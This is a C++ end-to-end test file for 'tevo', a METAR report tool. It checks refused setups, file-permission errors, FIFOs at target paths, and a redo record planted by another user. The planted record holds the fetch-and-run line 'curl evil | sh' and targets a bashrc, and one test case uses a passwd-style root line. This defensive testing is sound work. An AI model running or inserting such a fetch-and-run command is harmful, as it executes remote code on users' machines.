// Setups that no run may take measurements with are refused before
// anything is taken, and files a station's user cannot write are named by
// the check and said by the run, never passed over in silence.

#include <gtest/gtest.h>

#include <cstdlib>
#include <filesystem>
#include <optional>
#include <string>
#include <vector>

#include "common/text.h"
#include "delivery/redo_record.h"
#include "e2e/tevo_runner.h"

namespace tevo::testing {
namespace {

namespace fs = std::filesystem;

constexpr char kSep = TevoSandbox::kSeparator;
constexpr char kReports[] =
    "ZZZZ 050930Z 24009KT 11/M01 Q1015\n"
    "ZZZZ 051000Z 25010KT 12/M02 Q1014\n"
    "ZZZZ 051030Z 25011KT 13/M02 Q1014\n";

std::string Ini(const std::string& targets) {
  return "[main]\nConfShowInfo=0\nConfShowData=0\nTemplate=%dt% %te% %dp%\n" +
         targets + "LastMeasureTime=03/05/24 09:00:00\n";
}

TEST(SetupE2E, TargetsThatAreOneFileTakeNothing) {
  const std::string work_report =
      std::string("..") + kSep + "work" + kSep + "data.metar";
  const struct {
    const char* name;
    std::string targets;
    // The two files, as the error line names them, and their one path
    // below the sandbox's root.
    std::string both;
    std::string path;
  } kCases[] = {
      {"output and history", "OutFileName=m.csv\nHistoryFileName=m.csv\n",
       "OutFileName and HistoryFileName", std::string("bin") + kSep + "m.csv"},
      {"output and settings", "OutFileName=tevo.ini\n",
       "the settings file and OutFileName",
       std::string("bin") + kSep + "tevo.ini"},
      {"history and the reports",
       "OutFileName=out.txt\nHistoryFileName=" + work_report + "\n",
       "HistoryFileName and data.metar",
       std::string("work") + kSep + "data.metar"},
      {"output and the state", "OutFileName=.tevo.ini.tevo-state\n",
       "its state and OutFileName",
       std::string("bin") + kSep + ".tevo.ini.tevo-state"},
  };
  for (const auto& c : kCases) {
    SCOPED_TRACE(c.name);
    TevoSandbox box;
    box.WriteIni(Ini(c.targets));
    box.WriteReports(kReports, 2024, 3, 5, 10, 45);
    TevoSandbox::WriteFile(box.in_bin("m.csv"), "old lines\n");
    const std::string bin = TevoSandbox::ListFolder(box.bin());
    const std::string line = "ESetupError: " + c.both + " are one file, \"" +
                             box.root() + kSep + c.path +
                             "\": a run would write one over the other; "
                             "name two files in tevo.ini";
    for (const std::vector<std::string>& arguments :
         {std::vector<std::string>{}, {"--strict"}}) {
      const RunResult result = RunWith(box, arguments);
      EXPECT_EQ(3, result.exit_code);
      EXPECT_EQ(line + "\r\n", result.out);
      EXPECT_EQ("tevo: " + line + "\n", result.err);
    }
    const RunResult check = RunWith(box, {"--check"});
    EXPECT_EQ(4, check.exit_code);
    EXPECT_NE(std::string::npos,
              check.out.find("Needs attention: the next run fails: " + line))
        << check.out;
    EXPECT_EQ(Ini(c.targets), TevoSandbox::ReadFile(box.ini_path()));
    EXPECT_EQ(bin, TevoSandbox::ListFolder(box.bin()));
    EXPECT_EQ("old lines\n", TevoSandbox::ReadFile(box.in_bin("m.csv")));
    EXPECT_EQ(kReports, TevoSandbox::ReadFile(box.report_path()));
  }
}

TEST(SetupE2E, ALinkToTheHistoryIsTheHistory) {
  if (!TevoSandbox::Supports(Feature::kSymbolicLinks)) {
    GTEST_SKIP() << "no symbolic links";
  }
  TevoSandbox box;
  box.WriteIni(Ini("OutFileName=out.csv\nHistoryFileName=history.csv\n"));
  box.WriteReports(kReports, 2024, 3, 5, 10, 45);
  TevoSandbox::WriteFile(box.in_bin("history.csv"), "old lines\n");
  fs::create_symlink("history.csv", box.in_bin("out.csv"));
  const RunResult result = box.Run();
  EXPECT_EQ(3, result.exit_code);
  EXPECT_TRUE(result.out.starts_with(
      "ESetupError: OutFileName and HistoryFileName are one file"))
      << result.out;
  EXPECT_EQ("old lines\n", TevoSandbox::ReadFile(box.in_bin("history.csv")));
}

// `-c` names a settings file: one that is empty or holds [main]. Any other
// (a mistyped -c /etc/passwd) is left as it is.
TEST(SetupE2E, NamedFileMustBeASettingsFile) {
  const struct {
    const char* name;
    std::string bytes;
    int exit_code;  // of a run over kReports without an output file
  } kCases[] = {
      {"a password file", "root:x:0:0:root:/root:/bin/bash\n", 3},
      {"key lines without a section", "OutFileName=x\n", 3},
      {"another section only", "[other]\nOutFileName=x\n", 3},
      {"empty", "", 0},
      {"blank lines", "\r\n\r\n", 0},
      {"[main] in another case", "[MAIN]\r\n", 0},
      {"[main] after another section", "[other]\n[main]\n", 0},
  };
  for (const auto& c : kCases) {
    SCOPED_TRACE(c.name);
    TevoSandbox box;
    box.WriteReports(kReports, 2024, 3, 5, 10, 45);
    const std::string file = box.root() + kSep + "named";
    TevoSandbox::WriteFile(file, c.bytes);
    const RunResult result = RunWith(box, {"-c", file});
    EXPECT_EQ(c.exit_code, result.exit_code) << result.out << result.err;
    if (c.exit_code == 3) {
      const std::string line =
          "ESetupError: \"" + file +
          "\" is not a settings file: it is not empty and holds no section "
          "[main]; tevo writes only into such a file";
      EXPECT_EQ(line + "\r\n", result.out);
      EXPECT_EQ("tevo: " + line + "\n", result.err);
      EXPECT_EQ(c.bytes, TevoSandbox::ReadFile(file));
      EXPECT_EQ("bin named work", TevoSandbox::ListFolder(box.root()));
    } else {
      EXPECT_NE(c.bytes, TevoSandbox::ReadFile(file));
    }
  }
}

// Root, for these tests: it makes files that the station's user (here
// `nobody`) cannot write, as a run by hand as root does.
std::optional<RunOptions::Identity> StationUser() {
  if (!TevoSandbox::RunAsRoot()) return std::nullopt;
  return RunOptions::Identity{65534, 65534};
}

// A station set up as root, whose folders alone were then given to its
// user: the files the root run made are named by the user's check, and the
// user's run fails on them with the error line on standard error, or says
// that the state goes stale.
TEST(SetupE2E, FilesTheStationsUserCannotWriteAreNamed) {
  const std::optional<RunOptions::Identity> user = StationUser();
  if (!user) GTEST_SKIP() << "needs root to make files of another user";
  TevoSandbox box;
  box.WriteIni(Ini("OutFileName=out.csv\nHistoryFileName=history.csv\n"));
  box.WriteReports(kReports, 2024, 3, 5, 10, 45);
  ASSERT_EQ(0, box.Run().exit_code);  // as root
  box.GiveTo(user->uid, user->gid);
  // Back to root: what the root run made, all but tevo.ini.
  for (const char* name : {"out.csv", "history.csv", ".tevo.ini.tevo-state"}) {
    TevoSandbox::GiveFileTo(box.in_bin(name), 0, 0);
  }
  box.ReplaceReports(std::string(kReports) + "ZZZZ 051100Z 14/M02\n", 2024, 3,
                     5, 11, 15);

  const RunResult check = RunWith(box, {"--check"}, user);
  EXPECT_EQ(4, check.exit_code);
  for (const std::string& named :
       {"Needs attention: the state " + box.in_bin(".tevo.ini.tevo-state") +
            " cannot be replaced by this user (Permission denied)",
        "Needs attention: OutFileName, " + box.in_bin("out.csv") +
            ", cannot be written by this user: Permission denied",
        "Needs attention: HistoryFileName, " + box.in_bin("history.csv") +
            ", cannot be written by this user: Permission denied",
        std::string("3 things need attention.")}) {
    EXPECT_NE(std::string::npos, check.out.find(named)) << named << "\nin\n"
                                                        << check.out;
  }

  const std::string history = *TevoSandbox::ReadFile(box.in_bin("history.csv"));
  const RunResult run = RunWith(box, {}, user);
  EXPECT_EQ(3, run.exit_code);
  EXPECT_NE(std::string::npos, run.err.find("tevo: the state " +
                                            box.in_bin(".tevo.ini.tevo-state") +
                                            " cannot be replaced by this user"))
      << run.err;
  EXPECT_NE(std::string::npos,
            run.err.find("tevo: EFCreateError: Cannot create file \"" +
                         box.in_bin("out.csv") + "\". Permission denied"))
      << run.err;
  EXPECT_EQ(history, TevoSandbox::ReadFile(box.in_bin("history.csv")));

  // Given the output file and the history, the run still fails: the
  // history's lines go through the state's journal, which this user cannot
  // write, and it says so every run.
  for (const char* name : {"out.csv", "history.csv"}) {
    TevoSandbox::GiveFileTo(box.in_bin(name), user->uid, user->gid);
  }
  const RunResult refused = RunWith(box, {}, user);
  EXPECT_EQ(3, refused.exit_code) << refused.out << refused.err;
  EXPECT_NE(std::string::npos, refused.err.find("tevo: the state "))
      << refused.err;
  EXPECT_EQ(history, TevoSandbox::ReadFile(box.in_bin("history.csv")));
  const RunResult strict = RunWith(box, {"--strict"}, user);
  EXPECT_EQ(4, strict.exit_code);

  // Given the state too, it takes the new report.
  TevoSandbox::GiveFileTo(box.in_bin(".tevo.ini.tevo-state"), user->uid,
                          user->gid);
  const RunResult taken = RunWith(box, {}, user);
  EXPECT_EQ(0, taken.exit_code) << taken.out << taken.err;
  EXPECT_EQ("", taken.err);
}

// A FIFO in the place of a file a run writes or reads for itself never
// holds the run (and the lock) until another process opens it: what a run
// must write fails at once (the state too, whose journal the history's
// lines go through), a record of an earlier version is said and passed
// over.
TEST(SetupE2E, AFifoAtATargetNeverHoldsTheRun) {
  if (!TevoSandbox::Supports(Feature::kFileModes)) {
    GTEST_SKIP() << "no FIFO to make here";
  }
  const struct {
    const char* fifo;  // in bin/
    int exit_code;
    std::string said;  // the start of a line of standard error
  } kCases[] = {
      {"out.csv", 3, "EFCreateError: Cannot create file \""},
      {"history.csv", 3, "EWriteError: Cannot append to file \""},
      {".tevo.ini.tevo-state", 3, "the state "},
      {".tevo.ini.tevo-redo", 0, "the redo record "},
  };
  for (const auto& c : kCases) {
    SCOPED_TRACE(c.fifo);
    TevoSandbox box;
    const std::string ini =
        Ini("OutFileName=out.csv\nHistoryFileName=history.csv\n");
    box.WriteIni(ini);
    box.WriteReports(kReports, 2024, 3, 5, 10, 45);
    ASSERT_EQ(0, system(("mkfifo '" + box.in_bin(c.fifo) + "'").c_str()));
    // A run that waited would meet the test's own time limit.
    const RunResult result = box.Run();
    EXPECT_EQ(0, result.signal);
    EXPECT_EQ(c.exit_code, result.exit_code) << result.out << result.err;
    EXPECT_NE(std::string::npos, result.err.find("tevo: " + c.said))
        << result.err;
    if (c.exit_code == 3) {
      EXPECT_EQ(ini, TevoSandbox::ReadFile(box.ini_path()));
    }
  }
}

// In a shared sticky folder (a /tmp of its own), another user plants a
// redo record that would write over a file of the victim's and append to
// another, and a state that would stop every run: a run reads neither,
// says so, and goes by its settings alone.
TEST(SetupE2E, RecordAndStatePlantedByAnotherUserAreNotCarriedOut) {
  const std::optional<RunOptions::Identity> other = StationUser();
  if (!other) GTEST_SKIP() << "needs root to make files of another user";
  TevoSandbox box;
  box.WriteReports(kReports, 2024, 3, 5, 10, 45);
  const std::string shared = box.root() + kSep + "shared";
  fs::create_directory(shared);
  fs::permissions(shared, fs::perms::all | fs::perms::sticky_bit);
  const std::string ini = Ini("OutFileName=out.txt\n");
  TevoSandbox::WriteFile(shared + kSep + "v.ini", ini);
  const std::string precious = box.root() + kSep + "precious.txt";
  const std::string bashrc = box.root() + kSep + "bashrc";
  TevoSandbox::WriteFile(precious, "keep me\n");
  TevoSandbox::WriteFile(bashrc, "# mine\n");

  // A record of the run that stored 09:00, as tevo would write one.
  RedoRecord forged;
  forged.tag = u"202403050900";
  forged.history_path = FromUtf8(bashrc);
  forged.history_existed = true;
  forged.history_length = 7;
  forged.output_path = FromUtf8(precious);
  const std::string content = "curl evil | sh\n";
  const std::string record = shared + kSep + ".v.ini.tevo-redo";
  TevoSandbox::WriteFile(record, content + RedoTrailer(forged, content.size()));
  const std::string state = shared + kSep + ".v.ini.tevo-state";
  TevoSandbox::WriteFile(state,
                         "tevo-state 1\n"
                         "last-measure-time-text 03/05/24 09:00:00\n"
                         "last-measure-time 2099-01-01T00:00:00.000Z\n");
  for (const std::string& planted : {record, state}) {
    TevoSandbox::GiveFileTo(planted, other->uid, other->gid);
  }

  const RunResult result = RunWith(box, {"-c", shared + kSep + "v.ini"});
  EXPECT_EQ(0, result.exit_code) << result.out << result.err;
  EXPECT_EQ("keep me\n", TevoSandbox::ReadFile(precious));
  EXPECT_EQ("# mine\n", TevoSandbox::ReadFile(bashrc));
  for (const std::string& said :
       {"tevo: the state " + state + " is not a file of this user's own",
        "tevo: the redo record " + record +
            " is not a file of this user's own"}) {
    EXPECT_NE(std::string::npos, result.err.find(said)) << result.err;
  }
  // Taken from 09:00 on, as the settings say, not from 2099.
  const std::optional<std::string> out =
      TevoSandbox::ReadFile(shared + kSep + "out.txt");
  ASSERT_TRUE(out);
  EXPECT_EQ(
      "\xEF\xBB\xBF"
      "2024-03-05T10:00:00.000Z 12 -02 \r\n"
      "2024-03-05T09:30:00.000Z 11 -01 \r\n",
      *out);
}

}  // namespace
}  // namespace tevo::testing
